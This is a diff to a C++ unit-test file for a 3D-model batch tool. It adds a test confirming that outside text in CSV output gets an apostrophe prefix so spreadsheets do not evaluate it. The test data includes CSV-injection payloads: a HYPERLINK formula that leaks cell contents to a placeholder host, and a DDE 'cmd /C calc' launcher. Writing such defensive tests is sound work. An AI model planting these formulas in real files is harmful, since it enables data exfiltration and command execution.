@@ -1,12 +1,15 @@
-// Names on a terminal: the summaries on standard error show a file's name
-// with its control characters and bytes that are not UTF-8 as codes, so
-// that no name moves the cursor, sets the title or hides what follows.
+// Text from outside the tool (file names, a model's generator, an import
+// error) where people see it: on a terminal, the summaries show control
+// characters and bytes that are not UTF-8 as codes, so that no name moves
+// the cursor, sets the title or hides what follows; in a spreadsheet, no
+// CSV cell of such text is taken for a formula.
 #include <gtest/gtest.h>
 
 #include <filesystem>
 #include <string>
 #include <vector>
 
+#include "batch/batch.h"
 #include "paths.h"
 #include "run_tool.h"
 
@@ -57,6 +60,38 @@ TEST(TerminalText, EveryStandardErrorSummaryShowsNamesAsCodes) {
   EXPECT_NE(resumed.err.find("\n  import_error: m/ctl\\x01\\x1b.obj\n"), std::string::npos) << resumed.err;
   for (const ToolRun* run : {&batch, &check, &resumed})
     EXPECT_EQ(run->err.find_first_of("\x01\x07\x1b"), std::string::npos) << run->err;
+}
+
+// The CSV columns a spreadsheet evaluates: text from outside that begins
+// with =, +, -, @, tab or CR gets an apostrophe first; numbers (-1.5) and
+// the tool's own words (an up axis "-Z") stay as they are.
+TEST(Csv, OutsideTextIsNeverAFormula) {
+  const struct {
+    const char *path, *error, *generator;
+    const char *pathCell, *errorCell, *generatorCell;
+  } cases[] = {
+      {"m/a.gltf", "", "Blender 4.2", "m/a.gltf", "", "Blender 4.2"},
+      {"m/a.gltf", "", "=HYPERLINK(\"http://x/?\"&A1,\"see\")", "m/a.gltf", "",
+       "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"see\"\")\""},
+      {"m/a.gltf", "", "+1+cmd|' /C calc'!A0", "m/a.gltf", "", "'+1+cmd|' /C calc'!A0"},
+      {"m/a.gltf", "", "@SUM(1)", "m/a.gltf", "", "'@SUM(1)"},
+      {"m/a.gltf", "", "\tTab", "m/a.gltf", "", "'\tTab"},
+      {"m/a.gltf", "", "\rCR", "m/a.gltf", "", "\"'\rCR\""},
+      {"=1+1.obj", "-2+3", "x=1", "'=1+1.obj", "'-2+3", "x=1"},
+      {"-1.5", "", "'quoted", "'-1.5", "", "'quoted"},
+  };
+  for (const auto& c : cases) {
+    Json record = {{"schema_version", 2},
+                   {"input", {{"path", c.path}}},
+                   {"status", "ok"},
+                   {"scene", {{"bounding_box", {{"min", {-1.5, 0.0, 2.0}}, {"max", {1.0, 1.0, 2.0}}}},
+                              {"source", {{"generator", c.generator}, {"up_axis", "-Z"}}}}}};
+    if (*c.error != '\0') record["error"] = c.error;
+    // path, status, error; size to faces; the box; 0 warnings; hashes,
+    // geometry, textures; generator, metres a unit, up axis; cached, path_bytes.
+    EXPECT_EQ(CsvRow(record), std::string(c.pathCell) + ",ok," + c.errorCell + ",,,,,,,,-1.5,0.0,2.0,1.0,1.0,2.0,0,,,,,," +
+                                  c.generatorCell + ",,-Z,,\r\n");
+  }
 }
 
 }  // namespace
